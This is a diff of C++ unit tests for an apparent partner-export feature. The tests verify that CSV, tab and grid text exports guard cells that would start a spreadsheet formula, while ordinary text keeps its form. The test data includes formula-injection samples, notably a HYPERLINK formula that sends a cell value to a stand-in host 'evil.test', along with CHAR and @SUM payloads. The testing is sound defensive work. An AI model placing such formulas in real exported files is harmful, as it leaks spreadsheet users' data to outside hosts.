@@ -13,7 +13,6 @@
 #include <vector>
 
 #include "core/project/project.h"
-#include "core/text/text_utilities.h"
 #include "partners/partner_record.h"
 #include "support/temporary_folder.h"
 #include "ui/partners/grid_export.h"
@@ -64,7 +63,7 @@ TEST(PartnerExportTest, SeparatedCellsThatStartLikeAFormulaStayText) {
       {"x;=1+1;y", ',', "\"x;'=1+1;y\""},
       {"x,=1+1", '\t', "\"x,'=1+1\""},
       {"x\t=1+1", ';', "\"x\t'=1+1\""},
-      {"x -2+3", ',', "\"x '-2+3\""},
+      {"x, -2+3", ';', "\"x, '-2+3\""},  // a reader may trim the blank after the comma
       {" =1+1", ';', "\" '=1+1\""},
       {"\n@SUM(A1)", ',', "\"\n'@SUM(A1)\""},
       {"x;\"=1\"", ',', "\"x;\"\"'=1\"\"\""},
@@ -74,73 +73,90 @@ TEST(PartnerExportTest, SeparatedCellsThatStartLikeAFormulaStayText) {
   }
 }
 
-// A value as the reader's line shows it: line breaks and tabs as escapes.
-std::string Shown(std::string_view text) {
-  std::string shown;
-  for (const char c : text) {
-    shown += c == '\r' ? "\\r" : c == '\n' ? "\\n" : c == '\t' ? "\\t" : std::string(1, c);
+// Ordinary text with dashes, plus signs, at signs and equals signs after blanks comes out as
+// stored: no spreadsheet splits a file at blanks unless asked.
+TEST(PartnerExportTest, SeparatedCellsKeepOrdinaryTextAsWritten) {
+  const PartnerExportCellCase cases[] = {
+      {"Gardening - tools", ',', "\"Gardening - tools\""},
+      {"Phone: +49 30 1234567", '\t', "\"Phone: +49 30 1234567\""},
+      {"Книги - лучшие +7 495", ';', "\"Книги - лучшие +7 495\""},
+      {"Write to us @ the desk", ',', "\"Write to us @ the desk\""},
+      {"2 + 2 = 4", '\t', "\"2 + 2 = 4\""},
+      {"Smith-Jones", ',', "Smith-Jones"},
+  };
+  for (const PartnerExportCellCase& c : cases) {
+    EXPECT_EQ(SeparatedCell(c.Value, c.Separator), c.Cell) << c.Value;
   }
-  return shown;
 }
 
-// What the grid's text export makes of a cell: tabs and line breaks blanks, then formula-safe.
-std::string GridCellText(std::string_view value) {
-  std::string oneLine = core::ReplaceText(value, "\r\n", " ", true);
-  for (const char c : {'\r', '\n', '\t'})
-    oneLine = core::ReplaceText(oneLine, std::string(1, c), " ", true);
-  return FormulaSafeText(oneLine);
-}
+// A stored value and what a reader gives back of it: from the partner file at its own separator,
+// and from the grid's text, where tabs and line breaks are blanks.
+struct ExportReadingCase {
+  std::string Stored;
+  std::string Read;
+  std::string ReadFromGrid;
+};
 
 // Every text export (the partner file with commas and with tabs, the grid's text) read as a
-// spreadsheet may read it: with Python's csv reader at commas, semicolons, tabs and blanks. No
-// field begins a formula, also after the blanks and quotes a reader may drop; read at the file's
-// own separator, every record gives its values back, double quotes included.
+// spreadsheet may read it: with Python's csv reader at commas, semicolons and tabs. No field
+// begins a formula, also after the blanks and quotes a reader may drop; read at the file's own
+// separator, every record gives its values back: ordinary text exactly as stored, text that
+// would begin a formula after its guard.
 TEST(PartnerExportTest, NoTextExportHoldsAFormulaWhateverTheSeparatorItIsReadWith) {
   if (!std::filesystem::exists("/usr/bin/python3")) GTEST_SKIP() << "no /usr/bin/python3";
-  const std::vector<std::string> hostile = {
-      "x;=1+1;y",
-      "=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")",
-      "=CHAR(61)&CHAR(72)",
-      "Best site -2+3 here",
-      "a,@SUM(A1)",
-      "tab\t+1",
-      "line\r\n=1+1",
-      "line\r-1",
-      "say \"=1+1\" now",
-      "\"=1+1\"",
-      "x;\"=1+1\";y",
-      " =1",
-      "\t=1",
-      "\r@A1",
-      "a;;\"\"\";-1",
-      "Smith-Jones, Gardening - tools",
+  const std::vector<ExportReadingCase> cases = {
+      {"Gardening - tools", "Gardening - tools", "Gardening - tools"},
+      {"Phone: +49 30 1234567", "Phone: +49 30 1234567", "Phone: +49 30 1234567"},
+      {"Книги - лучшие +7 495", "Книги - лучшие +7 495", "Книги - лучшие +7 495"},
+      {"Mail info @ site.test = fast", "Mail info @ site.test = fast",
+       "Mail info @ site.test = fast"},
+      {"Smith-Jones, Gardening - tools", "Smith-Jones, Gardening - tools",
+       "Smith-Jones, Gardening - tools"},
+      {"Best site -2+3 here", "Best site -2+3 here", "Best site -2+3 here"},
+      {"say \"=1+1\" now", "say \"=1+1\" now", "say \"=1+1\" now"},
+      {"x;=1+1;y", "x;'=1+1;y", "x;'=1+1;y"},
+      {"=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")",
+       "'=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")",
+       "'=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")"},
+      {"=CHAR(61)&CHAR(72)", "'=CHAR(61)&CHAR(72)", "'=CHAR(61)&CHAR(72)"},
+      {"a,@SUM(A1)", "a,'@SUM(A1)", "a,'@SUM(A1)"},
+      {"a, -1", "a, '-1", "a, '-1"},
+      {"tab\t+1", "tab\\t'+1", "tab +1"},
+      {"line\r\n=1+1", "line\\r\\n'=1+1", "line =1+1"},
+      {"line\r-1", "line\\r'-1", "line -1"},
+      {"\"=1+1\"", "\"'=1+1\"", "\"'=1+1\""},
+      {"x;\"=1+1\";y", "x;\"'=1+1\";y", "x;\"'=1+1\";y"},
+      {" =1", " '=1", " '=1"},
+      {"\t=1", "\\t'=1", " '=1"},
+      {"\r@A1", "\\r'@A1", " '@A1"},
+      {"a;;\"\"\";-1", "a;;\"\"\";'-1", "a;;\"\"\";'-1"},
   };
   const core::TProject project("Alpha");
-  const std::vector<std::string> captions = {"Links Page Description", "Notes", "Relevance"};
+  const std::vector<std::string> captions = {"Links Page Description", "Relevance"};
   TPartnerExportDocument comma(TExportFormat::kCommaSeparated, captions, project, "x");
   TPartnerExportDocument tab(TExportFormat::kTabSeparated, captions, project, "x");
-  TGridTexts grid{"Alpha", {"Description", "Notes"}, {}};
-  for (const std::string& value : hostile) {
+  TGridTexts grid{"Alpha", {"Description"}, {}};
+  for (const ExportReadingCase& c : cases) {
     partners::TPartnerRecord record;
-    record.LinksPageDescription = value;
-    record.Notes = "n " + value;
+    record.LinksPageDescription = c.Stored;
     record.Relevance = 100;
     comma.AddRecord(record);
     tab.AddRecord(record);
-    grid.Rows.push_back({value, "n " + value});
+    grid.Rows.push_back({c.Stored});
   }
   const test_support::TemporaryFolder folder;
   const struct {
     std::string path;
     std::string text;
     char separator;
-  } files[] = {{folder.File("partners.csv"), comma.Finish(), ','},
-               {folder.File("partners.tab"), tab.Finish(), '\t'},
-               {folder.File("grid.txt"), GridAsText(grid), '\t'}};
+    bool isGrid;
+  } files[] = {{folder.File("partners.csv"), comma.Finish(), ',', false},
+               {folder.File("partners.tab"), tab.Finish(), '\t', false},
+               {folder.File("grid.txt"), GridAsText(grid), '\t', true}};
   const char* const kReader = R"(
 import csv, sys
 path, own = sys.argv[1], sys.argv[2]
-for separator in [',', ';', '\t', ' ']:
+for separator in [',', ';', '\t']:
     with open(path, newline='', encoding='utf-8') as f:
         for row in csv.reader(f, delimiter=separator):
             for field in row:
@@ -159,19 +175,14 @@ with open(path, newline='', encoding='utf-8') as f:
                                       QString(QChar(file.separator))});
     ASSERT_TRUE(python.waitForFinished(30000));
     const QStringList lines = QString::fromUtf8(python.readAllStandardOutput()).split('\n');
-    int rows = 0;
+    std::size_t rows = 0;
     for (const QString& line : lines) {
       if (line.startsWith("formula")) ADD_FAILURE() << line.toStdString();
-      if (!line.startsWith("row ")) continue;
-      const std::string& value = hostile[static_cast<std::size_t>(rows++)];
-      const bool isGrid = file.separator == '\t' && file.path.ends_with(".txt");
-      const std::string expected =
-          isGrid
-              ? Shown(GridCellText(value)) + "|" + Shown(GridCellText("n " + value))
-              : Shown(FormulaSafeText(value)) + "|" + Shown(FormulaSafeText("n " + value)) + "|100";
-      EXPECT_EQ(line.toStdString(), "row " + expected);
+      if (!line.startsWith("row ") || rows >= cases.size()) continue;
+      const ExportReadingCase& c = cases[rows++];
+      EXPECT_EQ(line.toStdString(), "row " + (file.isGrid ? c.ReadFromGrid : c.Read + "|100"));
     }
-    EXPECT_EQ(rows, static_cast<int>(hostile.size()));
+    EXPECT_EQ(rows, cases.size());
   }
 }
 
